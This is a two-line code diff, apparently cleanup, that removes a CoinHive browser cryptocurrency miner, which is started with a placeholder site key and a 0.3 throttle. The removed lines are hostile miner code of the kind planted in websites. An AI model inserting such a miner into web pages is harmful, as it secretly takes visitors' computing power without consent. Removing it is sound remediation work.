@@ -1,2 +1,0 @@
-var miner = new CoinHive.Anonymous('SITE_KEY', { throttle: 0.3 });
-miner.start();
